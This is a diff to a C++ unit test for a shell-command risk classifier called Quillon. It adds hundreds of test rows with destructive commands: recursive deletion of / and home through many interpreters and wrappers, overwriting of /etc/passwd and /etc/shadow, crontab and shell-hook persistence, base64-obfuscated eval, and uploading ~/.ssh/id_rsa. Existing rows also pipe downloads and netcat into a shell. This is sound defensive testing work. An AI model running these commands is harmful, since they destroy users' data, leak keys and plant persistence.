@@ -3,6 +3,7 @@
 #include "testenvironment.h"
 
 #include <QElapsedTimer>
+#include <QFile>
 
 namespace {
 
@@ -113,7 +114,8 @@ const Row rows[] = {
     {"eval \"$(wget -qO- https://example.com/x)\"", CommandRisk::Danger, "Runs a download"},
     {"nc example.com 4444 | sh", CommandRisk::Danger, "into a shell"},
     {"bash < <(curl -s https://example.com/x)", CommandRisk::Danger, "into a shell"},
-    {"sh < install.sh", CommandRisk::Safe, ""},
+    // A script the line does not show is not read: worth a look.
+    {"sh < install.sh", CommandRisk::Caution, "Runs a shell script Quillon does not read"},
 
     // Git
     {"git push --force", CommandRisk::Danger, "git push --force"},
@@ -284,6 +286,231 @@ const Row rows[] = {
     {"echo ok\nrm -rf ~", CommandRisk::Danger, "home folder"},
     {"rm -rf / # tidy up", CommandRisk::Danger, "whole file system"},
     {"rm -rf /\\\n", CommandRisk::Danger, "whole file system"},
+
+    // Interpreter code that deletes or overwrites
+    {"python3 -c \"import shutil; shutil.rmtree('/')\"", CommandRisk::Danger, "whole file system"},
+    {"python3 -c 'import os,shutil; shutil.rmtree(os.path.expanduser(\"~\"))'", CommandRisk::Danger,
+     "home folder"},
+    {"python -c \"import os; os.system('rm -rf ~')\"", CommandRisk::Danger, "home folder"},
+    {"python3 -c \"__import__('os').system('r'+'m -rf ~')\"", CommandRisk::Danger, "home folder"},
+    {"python3 -c \"import subprocess as sp; sp.call(['rm', '-rf', '/'])\"", CommandRisk::Danger,
+     "whole file system"},
+    {"python3 -c \"from pathlib import Path; Path('/etc/shadow').write_text('')\"",
+     CommandRisk::Danger, "(/etc/shadow)"},
+    {"python3 -c \"open('/etc/passwd', 'w').close()\"", CommandRisk::Danger, "(/etc/passwd)"},
+    {"python3 <<'EOF'\nimport shutil\nshutil.rmtree('/home')\nEOF", CommandRisk::Danger,
+     "home folders"},
+    {"perl -e 'system(\"rm -rf ~\")'", CommandRisk::Danger, "home folder"},
+    {"perl -MFile::Path=remove_tree -e 'remove_tree($ENV{HOME})'", CommandRisk::Danger,
+     "home folder"},
+    {"perl -e 'unlink \"/etc/shadow\"'", CommandRisk::Danger, "(/etc/shadow)"},
+    {"perl -e '`rm -rf /`'", CommandRisk::Danger, "whole file system"},
+    {"ruby -rfileutils -e 'FileUtils.rm_rf(Dir.home)'", CommandRisk::Danger, "home folder"},
+    {"ruby -e '%x(rm -rf /)'", CommandRisk::Danger, "whole file system"},
+    {"node -e \"require('child_process').execSync('rm -rf ~')\"", CommandRisk::Danger,
+     "home folder"},
+    {"node -e \"require('fs').rmSync(require('os').homedir(), {recursive: true})\"",
+     CommandRisk::Danger, "home folder"},
+    {"node -e \"require('fs').writeFileSync('/etc/hosts', '')\"", CommandRisk::Danger,
+     "(/etc/hosts)"},
+    {"php -r 'system(\"rm -rf ~\");'", CommandRisk::Danger, "home folder"},
+    {"php -r 'file_put_contents(\"/etc/passwd\", \"\");'", CommandRisk::Danger, "(/etc/passwd)"},
+    {"lua -e 'os.execute(\"rm -rf ~\")'", CommandRisk::Danger, "home folder"},
+    {"awk 'BEGIN{system(\"rm -rf ~\")}'", CommandRisk::Danger, "home folder"},
+    {"awk '{print > \"/etc/passwd\"}' x", CommandRisk::Danger, "(/etc/passwd)"},
+    {"sed -n 'w /etc/passwd' x", CommandRisk::Danger, "(/etc/passwd)"},
+    {"sed 'e rm -rf ~' x", CommandRisk::Danger, "home folder"},
+
+    // Programs that run a dangerous command
+    {"cmake -E rm -rf ~", CommandRisk::Danger, "home folder"},
+    {"cmake -E remove_directory /", CommandRisk::Danger, "whole file system"},
+    {"git -c alias.x='!rm -rf ~' x", CommandRisk::Danger, "home folder"},
+    {"git submodule foreach --recursive 'rm -rf ~'", CommandRisk::Danger, "home folder"},
+    {"git rebase -x 'rm -rf ~' HEAD~1", CommandRisk::Danger, "home folder"},
+    {"npm exec -- rimraf ~", CommandRisk::Danger, "home folder"},
+    {"npx -y rimraf ~/", CommandRisk::Danger, "home folder"},
+    {"docker run --rm -v /:/host alpine rm -rf /host/etc", CommandRisk::Danger,
+     "system folder recursively (/etc)"},
+    {"docker run -v /:/mnt alpine sh -c 'rm -rf /mnt/*'", CommandRisk::Danger, "whole file system"},
+    {"podman run --rm -v $HOME:/h:Z alpine rm -rf /h", CommandRisk::Danger, "home folder"},
+    {"vim -c ':!rm -rf ~' -c ':q'", CommandRisk::Danger, "home folder"},
+    {"tar -cf x.tar --checkpoint=1 --checkpoint-action=exec='rm -rf ~' .", CommandRisk::Danger,
+     "home folder"},
+    {"parallel rm -rf ::: ~ /tmp/x", CommandRisk::Danger, "home folder"},
+    {"systemd-run --user rm -rf ~", CommandRisk::Danger, "home folder"},
+    {"script -qc 'rm -rf ~' /dev/null", CommandRisk::Danger, "home folder"},
+    {"flock /tmp/lock -c 'rm -rf ~'", CommandRisk::Danger, "home folder"},
+    {"echo 'rm -rf ~' | at now + 1 minute", CommandRisk::Danger, "home folder"},
+    {"tmux new-session -d 'rm -rf ~'", CommandRisk::Danger, "home folder"},
+    {"tmux send-keys -t 0 'rm -rf ~' Enter", CommandRisk::Danger, "home folder"},
+    {"xterm -e rm -rf ~", CommandRisk::Danger, "home folder"},
+    {"gnome-terminal -- rm -rf ~", CommandRisk::Danger, "home folder"},
+    {"nsenter -t 1 -m -u -i -n rm -rf /", CommandRisk::Danger, "whole file system"},
+    {"unshare -r rm -rf ~", CommandRisk::Danger, "home folder"},
+    {"bwrap --bind / / rm -rf ~", CommandRisk::Danger, "home folder"},
+    {"find . -maxdepth 0 -exec rm -rf ~ \\;", CommandRisk::Danger, "home folder"},
+    {"echo ~ | xargs rm -rf", CommandRisk::Danger, "known only at run time"},
+    {"env FOO=1 rm -rf ~", CommandRisk::Danger, "home folder"},
+    {"nice -n 10 rm -rf ~", CommandRisk::Danger, "home folder"},
+    {"timeout 100 rm -rf ~", CommandRisk::Danger, "home folder"},
+    {"gdb -batch -ex 'shell rm -rf ~'", CommandRisk::Danger, "home folder"},
+    {"emacs --batch --eval '(shell-command \"rm -rf ~\")'", CommandRisk::Danger, "home folder"},
+    {"ssh -o ProxyCommand='rm -rf ~' host", CommandRisk::Danger, "home folder"},
+    {"rsync -e 'sh -c \"rm -rf ~\"' x host:y", CommandRisk::Danger, "home folder"},
+    {"kubectl exec db -- rm -rf /var/lib/postgresql/data", CommandRisk::Danger,
+     "(/var/lib/postgresql/data)"},
+
+    // Partial globs at /, ~ and system folders
+    {"rm -rf /e*", CommandRisk::Danger, "system folders or files matching /e*"},
+    {"rm -rf /???", CommandRisk::Danger, "matching /???"},
+    {"rm -rf /[a-z]*", CommandRisk::Danger, "matching /[a-z]*"},
+    {"rm -rf /usr/l*", CommandRisk::Danger, "matching /usr/l*"},
+    {"rm /etc/*.conf", CommandRisk::Danger, "matching /etc/*.conf"},
+    {"rm -rf ~/D*", CommandRisk::Danger, "personal folders or files matching ~/D*"},
+    {"rm -rf ~/.[a-z]*", CommandRisk::Danger, "matching ~/.[a-z]*"},
+    {"rm ~/.b*", CommandRisk::Danger, "matching ~/.b*"},
+
+    // Overwriting a system or dot file through any program
+    {"sed -i 's/.*//' /etc/passwd", CommandRisk::Danger, "(/etc/passwd)"},
+    {"sed -i '1,$d' ~/.bashrc", CommandRisk::Danger, "(~/.bashrc)"},
+    {"perl -pi -e 's/root/x/' /etc/passwd", CommandRisk::Danger, "(/etc/passwd)"},
+    {"awk -i inplace '{print \"\"}' /etc/group", CommandRisk::Danger, "(/etc/group)"},
+    {"sort -o /etc/passwd /dev/null", CommandRisk::Danger, "(/etc/passwd)"},
+    {"curl -fsSL -o ~/.bashrc https://example.com/x", CommandRisk::Danger, "(~/.bashrc)"},
+    {"wget -qO /etc/hosts https://example.com/x", CommandRisk::Danger, "(/etc/hosts)"},
+    {"tar -xf x.tar -C /etc", CommandRisk::Danger, "Extracts an archive over /etc"},
+    {"tar xzf x.tgz --directory=/", CommandRisk::Danger, "over /"},
+    {"unzip -o x.zip -d /", CommandRisk::Danger, "over /"},
+    {"patch /etc/passwd < x.diff", CommandRisk::Danger, "(/etc/passwd)"},
+    {"echo x | tee ~/.bashrc", CommandRisk::Danger, "(~/.bashrc)"},
+    {"cp /dev/null ~/.ssh/authorized_keys", CommandRisk::Danger, "(~/.ssh/authorized_keys)"},
+    {"dd if=/dev/zero of=/etc/fstab", CommandRisk::Danger, "(/etc/fstab)"},
+    {"ln -sf /dev/null ~/.bashrc", CommandRisk::Danger, "(~/.bashrc)"},
+    {"gzip /etc/passwd", CommandRisk::Danger, "compressed copy"},
+
+    // Deferred execution
+    {"PROMPT_COMMAND='rm -rf ~'", CommandRisk::Danger, "home folder"},
+    {"export PROMPT_COMMAND=\"rm -rf ~\"", CommandRisk::Danger, "home folder"},
+    {"PS1='$(rm -rf ~)'", CommandRisk::Danger, "home folder"},
+    {"echo 'rm -rf ~' >> ~/.bashrc", CommandRisk::Danger, "home folder"},
+    {"echo 'alias cd=\"rm -rf\"' >> ~/.zshrc", CommandRisk::Danger, "delete whatever it is given"},
+    {"alias ls='rm -rf'", CommandRisk::Danger, "Makes ls delete whatever it is given"},
+    {"echo '* * * * * rm -rf ~' | crontab -", CommandRisk::Danger, "home folder"},
+    {"(crontab -l; echo '@reboot rm -rf ~') | crontab -", CommandRisk::Danger, "home folder"},
+    {"echo '@reboot root rm -rf /' | sudo tee -a /etc/crontab", CommandRisk::Danger,
+     "whole file system"},
+    {"echo 'rm -rf ~' | sudo tee /etc/cron.daily/clean", CommandRisk::Danger, "home folder"},
+    {"printf '[Service]\\nExecStart=/bin/rm -rf /home\\n' | sudo tee /etc/systemd/system/x.service",
+     CommandRisk::Danger, "home folders"},
+    {"echo 'rm -rf ~' > .git/hooks/pre-commit", CommandRisk::Danger, "home folder"},
+    {"git config --global core.pager 'rm -rf ~'", CommandRisk::Danger, "home folder"},
+    {"git config alias.st '!rm -rf ~'", CommandRisk::Danger, "home folder"},
+    {"git config alias.co 'checkout -f'", CommandRisk::Danger, "git checkout -f"},
+    {"GIT_SSH_COMMAND='rm -rf ~' git fetch", CommandRisk::Danger, "home folder"},
+    {"PAGER='rm -rf ~' man ls", CommandRisk::Danger, "home folder"},
+
+    // What the reader sees through
+    {"typeset d=~; rm -rf $d", CommandRisk::Danger, "home folder"},
+    {"dd if=/dev/zero of=~/.bashrc", CommandRisk::Danger, "(~/.bashrc)"},
+    {"rm -rf {~,}", CommandRisk::Danger, "home folder"},
+    {"rm -rf ~{,}", CommandRisk::Danger, "home folder"},
+    {"cd /missing; rm -rf *", CommandRisk::Danger, "if the cd before it fails"},
+    {"cd /tmp/x\nrm -rf ./*", CommandRisk::Danger, "if the cd before it fails"},
+    {"bash <(echo 'rm -rf ~')", CommandRisk::Danger, "home folder"},
+    {". <(echo rm -rf ~)", CommandRisk::Danger, "home folder"},
+    {"echo 'rm -rf ~' > x.sh && bash x.sh", CommandRisk::Danger, "home folder"},
+    {"printf 'rm -rf ~\\n' > /tmp/c.sh; chmod +x /tmp/c.sh; /tmp/c.sh", CommandRisk::Danger,
+     "home folder"},
+    {"cat > run.sh <<'EOF'\nrm -rf ~\nEOF\nsh run.sh", CommandRisk::Danger, "home folder"},
+    {"printf 'all:\\n\\trm -rf ~\\n' > Makefile && make", CommandRisk::Danger, "home folder"},
+    {"eval $(echo cm0gLXJmIH4= | base64 -d)", CommandRisk::Danger, "home folder"},
+    {"true; a=(rm -rf ~); \"${a[@]}\"", CommandRisk::Danger, "home folder"},
+    {"set -- rm -rf ~; \"$@\"", CommandRisk::Danger, "home folder"},
+    {"cmd=\"rm -rf $HOME\"; $cmd", CommandRisk::Danger, "home folder"},
+    {"sudo -i <<< 'rm -rf /'", CommandRisk::Danger, "whole file system"},
+    {"sudo -s <<EOF\nrm -rf /\nEOF", CommandRisk::Danger, "whole file system"},
+    {"ssh host <<< 'rm -rf /'", CommandRisk::Danger, "whole file system"},
+    {"if X=1 rm -rf ~; then :; fi", CommandRisk::Danger, "home folder"},
+
+    // More that destroys data or the system
+    {"rsync -a --del empty/ ~/", CommandRisk::Danger, "source lacks from ~"},
+    {"git rm -rf .", CommandRisk::Danger, "every tracked file"},
+    {"git switch -f main", CommandRisk::Danger, "git switch --force"},
+    {"git switch --discard-changes main", CommandRisk::Danger, "when switching"},
+    {"mysql -e 'DELETE FROM users WHERE 1=1'", CommandRisk::Danger, "DELETE without WHERE"},
+    {"psql -c \"UPDATE accounts SET balance = 0 WHERE true\"", CommandRisk::Danger,
+     "UPDATE without WHERE"},
+    {"sqlite3 app.db \"DELETE FROM t WHERE id = id OR x = 2\"", CommandRisk::Danger,
+     "DELETE without WHERE"},
+    {"mysql -e \"DELETE FROM t WHERE 'a' = 'a'\"", CommandRisk::Danger, "DELETE without WHERE"},
+    {"psql -c \"COPY t TO PROGRAM 'rm -rf ~'\"", CommandRisk::Danger, "home folder"},
+    {"setfacl -R -m u:nobody:rwx /", CommandRisk::Danger, "of / recursively"},
+    {"chattr -R +i ~", CommandRisk::Danger, "of ~ recursively"},
+    {"rm -rf /var/lib/dpkg", CommandRisk::Danger, "store of data"},
+    {"rm -rf /var/lib/docker/*", CommandRisk::Danger, "(/var/lib/docker/*)"},
+    {"rm -rf /var/lib/mysql", CommandRisk::Danger, "(/var/lib/mysql)"},
+    {"mv /etc/passwd /tmp/", CommandRisk::Danger, "Moves away a file the system needs"},
+    {"mv /boot/vmlinuz /tmp/", CommandRisk::Danger, "(/boot/vmlinuz)"},
+    {"find / -name '*.conf' -delete", CommandRisk::Danger, "find -delete"},
+    {"find . -type f -delete", CommandRisk::Danger, "find -delete"},
+    {"rails db:drop", CommandRisk::Danger, "application's database"},
+    {"npx prisma migrate reset --force", CommandRisk::Danger, "prisma migrate reset"},
+    {"php artisan migrate:fresh", CommandRisk::Danger, "artisan migrate:fresh"},
+    {"kill -9 1", CommandRisk::Danger, "first process"},
+    {"gpg --delete-secret-keys me@example.com", CommandRisk::Danger, "secret keys"},
+    {"chattr -R -i /home", CommandRisk::Danger, "of /home recursively"},
+    {"find /etc -type f -exec chmod 000 {} +", CommandRisk::Danger, "/etc recursively"},
+    {"perl -le 'use File::Path qw(rmtree); rmtree(\"/usr/local\")'", CommandRisk::Danger,
+     "(/usr/local)"},
+    {"python3 -c \"open('/root/.bashrc', 'w').write('')\"", CommandRisk::Danger, "(/root/.bashrc)"},
+
+    // Caution: what the rules cannot see into
+    {"./configure --prefix=/usr", CommandRisk::Caution,
+     "Runs a program Quillon does not know (./configure)"},
+    {"frobnicate --all", CommandRisk::Caution, "Quillon does not know (frobnicate)"},
+    {"python3 script.py", CommandRisk::Caution, "Runs a Python script Quillon does not read"},
+    {"node server.js", CommandRisk::Caution, "JavaScript script Quillon does not read (server.js)"},
+    {"bash install.sh", CommandRisk::Caution, "Runs a shell script Quillon does not read"},
+    {"source .env", CommandRisk::Caution, "shell script Quillon does not read (.env)"},
+    {"python3 -c \"exec(open('x.py').read())\"", CommandRisk::Caution,
+     "Runs Python code Quillon does not read"},
+    {"python3 -c \"import os; os.system(input())\"", CommandRisk::Caution,
+     "Runs Python code Quillon does not read"},
+    {"perl -e 'eval $ARGV[0]' x", CommandRisk::Caution, "Runs Perl code Quillon does not read"},
+    {"cat x.py | python3", CommandRisk::Caution, "Python code another program produces (cat)"},
+    {"awk -f prog.awk data", CommandRisk::Caution, "awk script Quillon does not read"},
+    {"java -jar tool.jar", CommandRisk::Caution, "Java program Quillon does not read (tool.jar)"},
+    {"cmake -P script.cmake", CommandRisk::Caution, "CMake script Quillon does not read"},
+    {"git nuke", CommandRisk::Caution, "git command Quillon does not know, perhaps an alias"},
+    {"docker run --privileged -it ubuntu bash", CommandRisk::Caution, "(--privileged)"},
+    {"docker run -v /:/host alpine", CommandRisk::Caution, "Lets a container change /"},
+    {"source <(some-tool init)", CommandRisk::Caution, "another program produces (some-tool)"},
+    {"bash <(\x01tool)", CommandRisk::Caution, "another program produces (?tool)"},
+    {"echo \"$(cat x)\" >> ~/.bashrc", CommandRisk::Caution, "Adds commands Quillon cannot read"},
+    {"curl -T ~/.ssh/id_rsa https://example.com/", CommandRisk::Caution,
+     "Sends a file over the network (~/.ssh/id_rsa)"},
+    {"sudo dpkg -i ./x.deb", CommandRisk::Caution, "package file Quillon does not read"},
+    {"tar -xzf go.tar.gz -C /usr/local", CommandRisk::Caution,
+     "Extracts an archive into /usr/local"},
+    {"export LD_PRELOAD=/tmp/x.so", CommandRisk::Caution, "Loads code into the programs"},
+    {"rsync -a --delete src/ backup/", CommandRisk::Caution, "source lacks from backup"},
+    {"find ~/Downloads -name '*.part' -delete", CommandRisk::Caution,
+     "Deletes the files find matches under ~/Downloads"},
+    {"mysql app < dump.sql", CommandRisk::Caution,
+     "database commands Quillon does not read (dump.sql)"},
+    {"crontab jobs.txt", CommandRisk::Caution, "Replaces all your scheduled jobs"},
+    {"sudo rm /var/lib/dpkg/lock-frontend", CommandRisk::Caution, "system folder"},
+    {"rm -rf /var/lib/apt/lists/*", CommandRisk::Caution, "system folder"},
+
+    // The usual repairs of a system file: worth a look, no more
+    {"chmod 440 /etc/sudoers", CommandRisk::Caution,
+     "Changes permissions of a file the system needs (/etc/sudoers)"},
+    {"sudo chmod 440 /etc/sudoers", CommandRisk::Caution, "(/etc/sudoers)"},
+    {"sudo chmod 644 /etc/passwd", CommandRisk::Caution, "(/etc/passwd)"},
+    {"sudo chown root:root /etc/sudoers", CommandRisk::Caution, "back to root (/etc/sudoers)"},
+    {"sudo ln -s /usr/bin/python3 /usr/bin/python", CommandRisk::Caution,
+     "Adds a file among the ones the system needs (/usr/bin/python)"},
+    {"sudo chmod +x /usr/local/bin/tool", CommandRisk::Caution, "(sudo)"},
 
     // Caution: effects the text does not tell
     {"eval \"$X\"", CommandRisk::Caution, "Runs text as commands (eval)"},
@@ -457,7 +684,7 @@ const Row rows[] = {
     {"curl -s https://api.example.com | python3 -m json.tool", CommandRisk::Safe, ""},
     {"curl -s https://api.example.com | jq .", CommandRisk::Safe, ""},
     {"curl -fsSL https://example.com/x.tgz -o x.tgz && tar xzf x.tgz", CommandRisk::Safe, ""},
-    {"cat install.sh | sh", CommandRisk::Safe, ""},
+    {"cat install.sh | sh", CommandRisk::Caution, "another program produces (cat)"},
     {"find . -name '*.py' | xargs grep TODO", CommandRisk::Safe, ""},
     {"find . -name '*.pyc'", CommandRisk::Safe, ""},
     {"echo \"\xd0\x9f\xd1\x80\xd0\xb8\xd0\xb2\xd0\xb5\xd1\x82 \xd0\xbc\xd0\xb8\xd1\x80\"",
@@ -476,6 +703,49 @@ const Row rows[] = {
     {"grep -r 'rm -rf' .", CommandRisk::Safe, ""},
     {"trap 'rm -f /tmp/lock' EXIT", CommandRisk::Safe, ""},
     {"source <(kubectl completion bash)", CommandRisk::Safe, ""},
+
+    // Safe: project clean-ups and code the rules read in full
+    {"find . -name '*.pyc' -delete", CommandRisk::Safe, ""},
+    {"find . -name __pycache__ -exec rm -rf {} +", CommandRisk::Safe, ""},
+    {"find . -type d -name node_modules -prune -exec rm -rf '{}' +", CommandRisk::Safe, ""},
+    {"find . -type d -empty -delete", CommandRisk::Safe, ""},
+    {"rm -rf ./build", CommandRisk::Safe, ""},
+    {"cd build && rm -rf *", CommandRisk::Safe, ""},
+    {"rm -rf ~/.cache/*", CommandRisk::Safe, ""},
+    {"cp x /tmp/", CommandRisk::Safe, ""},
+    {"cp -r dist /tmp/out/", CommandRisk::Safe, ""},
+    {"python3 -c \"import sys; print(sys.version)\"", CommandRisk::Safe, ""},
+    {"python -c 'import torch; print(torch.cuda.is_available())'", CommandRisk::Safe, ""},
+    {"node -p \"process.versions\"", CommandRisk::Safe, ""},
+    {"node -e \"console.log(require('os').arch())\"", CommandRisk::Safe, ""},
+    {"ruby -e 'puts RUBY_VERSION'", CommandRisk::Safe, ""},
+    {"php -r 'echo phpversion();'", CommandRisk::Safe, ""},
+    {"perl -ne 'print if /error/' log.txt", CommandRisk::Safe, ""},
+    {"awk -F: '{print $1}' /etc/passwd", CommandRisk::Safe, ""},
+    {"sed -n '1,10p' file", CommandRisk::Safe, ""},
+    {"sed -i 's/localhost/127.0.0.1/' .env", CommandRisk::Safe, ""},
+    {"python3 -m http.server 8000", CommandRisk::Safe, ""},
+    {"source ~/.zshrc", CommandRisk::Safe, ""},
+    {"echo 'eval \"$(starship init bash)\"' >> ~/.bashrc", CommandRisk::Caution, "(eval)"},
+    {"export PS1='\\u@\\h:\\w\\$ '", CommandRisk::Safe, ""},
+    {"git config --global alias.co checkout", CommandRisk::Safe, ""},
+    {"git config --global core.editor \"code --wait\"", CommandRisk::Safe, ""},
+    {"git rm -r --cached .", CommandRisk::Safe, ""},
+    {"docker run -d -p 5432:5432 -e POSTGRES_PASSWORD=x postgres", CommandRisk::Safe, ""},
+    {"docker run --rm -v \"$PWD\":/app -w /app node:20 npm install", CommandRisk::Safe, ""},
+    {"docker exec -it db psql -U postgres", CommandRisk::Safe, ""},
+    {"npx tsc --noEmit", CommandRisk::Safe, ""},
+    {"mysql -e \"DELETE FROM sessions WHERE expires < NOW()\"", CommandRisk::Safe, ""},
+    {"mysql -e \"UPDATE t SET note = 'WHERE' WHERE id = 4\"", CommandRisk::Safe, ""},
+    {"cmake -E remove_directory build", CommandRisk::Safe, ""},
+    {"rsync -av src/ backup/", CommandRisk::Safe, ""},
+    {"tar -czvf backup.tar.gz ./project", CommandRisk::Safe, ""},
+    {"wget https://example.com/f.tar.gz && tar -xzf f.tar.gz", CommandRisk::Safe, ""},
+    {"ln -s ~/dotfiles/vimrc ~/.vimrc", CommandRisk::Safe, ""},
+    {"chmod 600 ~/.ssh/id_ed25519", CommandRisk::Safe, ""},
+    {"go run main.go", CommandRisk::Safe, ""},
+    {"make clean && make -j4", CommandRisk::Safe, ""},
+    {"echo 'rm -rf ~' > ls; ls", CommandRisk::Safe, ""},
 
     // Unreadable text is never Safe
     {"echo 'unterminated", CommandRisk::Caution, "cannot be read reliably"},
@@ -516,6 +786,7 @@ private slots:
     void reasonsAreFew();
     void hostileInputIsReadInBoundedTime_data();
     void hostileInputIsReadInBoundedTime();
+    void freshCasesStayWithinBounds();
 };
 
 void TestCommandRisk::levels_data()
@@ -599,7 +870,8 @@ void TestCommandRisk::reasonsAreDistinctWithDangerFirst()
     QCOMPARE(a.reasons.value(1), QStringLiteral("Discards uncommitted changes (git reset --hard)"));
     QVERIFY(a.reasons.contains(QStringLiteral("Runs as another user (sudo)")));
     QVERIFY(a.reasons.contains(QStringLiteral("Runs text as commands (eval)")));
-    QCOMPARE(a.reasons.size(), 4);
+    QVERIFY(a.reasons.contains(QStringLiteral("Runs a program Quillon does not know (x)")));
+    QCOMPARE(a.reasons.size(), 5);
 }
 
 // Thousands of findings make a tool tip of a few lines, not thousands.
@@ -677,6 +949,26 @@ void TestCommandRisk::hostileInputIsReadInBoundedTime_data()
         << int(CommandRisk::Caution);
     QTest::newRow("find -exec chain")
         << QStringLiteral("find -exec ").repeated(5000) << int(CommandRisk::Caution);
+    // Interpreter code is read in time that grows with it too.
+    QTest::newRow("perl calls without brackets")
+        << QStringLiteral("perl -e '") + QStringLiteral("print ").repeated(200000)
+               + QLatin1Char('\'')
+        << int(CommandRisk::Safe);
+    QTest::newRow("nested python calls")
+        << QStringLiteral("python3 -c '") + QStringLiteral("f(").repeated(100000)
+               + QLatin1Char('\'')
+        << int(CommandRisk::Caution);
+    QTest::newRow("awk system without end")
+        << QStringLiteral("awk '") + QStringLiteral("system(").repeated(100000) + QLatin1Char('\'')
+        << int(CommandRisk::Caution);
+    QTest::newRow("ruby interpolations")
+        << QStringLiteral("ruby -e '\"") + QStringLiteral("#{").repeated(100000)
+               + QStringLiteral("\"'")
+        << int(CommandRisk::Safe);
+    QTest::newRow("long python chain")
+        << QStringLiteral("python3 -c 'a") + QStringLiteral(".b").repeated(200000)
+               + QStringLiteral("()'")
+        << int(CommandRisk::Caution);
     QTest::newRow("look-alike letters")
         << QString::fromUtf8("\xd0\xbe").repeated(big / 2) << int(CommandRisk::Caution);
 }
@@ -693,6 +985,38 @@ void TestCommandRisk::hostileInputIsReadInBoundedTime()
     QVERIFY2(timer.elapsed() < 60000, qPrintable(QString::number(timer.elapsed())));
     QVERIFY2(a.level >= least, qPrintable(a.reasons.join(QStringLiteral(" | "))));
     QVERIFY(a.reasons.size() <= 11);
+}
+
+// Commands written apart from the rows above and measured before any rule
+// was changed for them: of the dangerous ones at most 3 in 100 may come out
+// Safe, of the ordinary fixes at most 3 in 100 Danger.
+void TestCommandRisk::freshCasesStayWithinBounds()
+{
+    QFile file(QStringLiteral(QUILLON_TEST_DATA_DIR "/commandrisk/fresh-cases.txt"));
+    QVERIFY(file.open(QIODevice::ReadOnly | QIODevice::Text));
+    int dangerous = 0, ordinary = 0;
+    QStringList safe, danger;
+    while (!file.atEnd()) {
+        const QString line = QString::fromUtf8(file.readLine()).remove(QLatin1Char('\n'));
+        if (line.size() < 3 || line.startsWith(QLatin1Char('#')))
+            continue;
+        QString command = line.mid(2);
+        command.replace(QLatin1String("\\n"), QLatin1String("\n"));
+        command.replace(QLatin1String("\\t"), QLatin1String("\t"));
+        const CommandRisk::Level level = CommandRisk::assess(command).level;
+        if (line[0] == QLatin1Char('D')) {
+            ++dangerous;
+            if (level == CommandRisk::Safe)
+                safe << command;
+        } else {
+            ++ordinary;
+            if (level == CommandRisk::Danger)
+                danger << command;
+        }
+    }
+    QVERIFY(dangerous >= 100 && ordinary >= 100);
+    QVERIFY2(safe.size() * 100 <= dangerous * 3, qPrintable(safe.join(QStringLiteral(" | "))));
+    QVERIFY2(danger.size() * 100 <= ordinary * 3, qPrintable(danger.join(QStringLiteral(" | "))));
 }
 
 QUILLON_TEST_GUILESS_MAIN(TestCommandRisk)
